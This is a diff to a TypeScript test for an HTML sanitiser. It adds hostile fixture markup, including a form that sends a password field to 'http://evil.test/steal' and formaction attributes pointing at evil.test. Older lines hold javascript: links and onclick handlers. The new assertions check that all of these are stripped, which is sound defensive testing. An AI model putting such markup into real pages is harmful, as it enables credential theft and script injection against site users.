@@ -22,10 +22,14 @@ const hostile =
   '<p><a href="javascript:window.__x=3">link</a> <a href="https://site.test/ok">ok</a></p>' +
   '<p onclick="window.__x = 4">tap</p>' +
   '<p><video src="https://files.test/v.webm"></video></p>' +
-  '<iframe src="https://site.test/page"></iframe>';
+  '<iframe src="https://site.test/page"></iframe>' +
+  '<form action="http://evil.test/steal" method="get"><input name="pwd"><textarea name="t"></textarea>' +
+  '<select name="s"><option>x</option></select><button formaction="http://evil.test/b">送出</button></form>' +
+  '<p><a href="https://site.test/f" formaction="http://evil.test/a">f</a></p>';
 
 function expectHarmless(root: HTMLElement) {
-  expect(root.querySelector('script')).toBeNull();
+  expect(root.querySelector('script, form, input, button, textarea, select')).toBeNull();
+  expect(root.querySelector('[formaction], [action]')).toBeNull();
   for (const e of Array.from(root.querySelectorAll('*'))) {
     for (const a of Array.from(e.attributes)) {
       expect(a.name.startsWith('on'), `${e.localName} ${a.name}`).toBe(false);
@@ -48,7 +52,10 @@ describe('server HTML is sanitised', () => {
     expect(container.textContent).toContain('hi');
     expect(container.textContent).toContain('link');
     const links = Array.from(container.querySelectorAll('a'));
-    expect(links.map((a) => [a.getAttribute('href'), a.getAttribute('rel')])).toEqual([['https://site.test/ok', 'noopener noreferrer']]);
+    expect(links.map((a) => [a.getAttribute('href'), a.getAttribute('rel')])).toEqual([
+      ['https://site.test/ok', 'noopener noreferrer'],
+      ['https://site.test/f', 'noopener noreferrer'],
+    ]);
     const video = container.querySelector('[data-testid="html-player"] video') as HTMLVideoElement;
     expect(video.getAttribute('src')).toBe('https://files.test/v.webm');
     expect(video.controls).toBe(true);
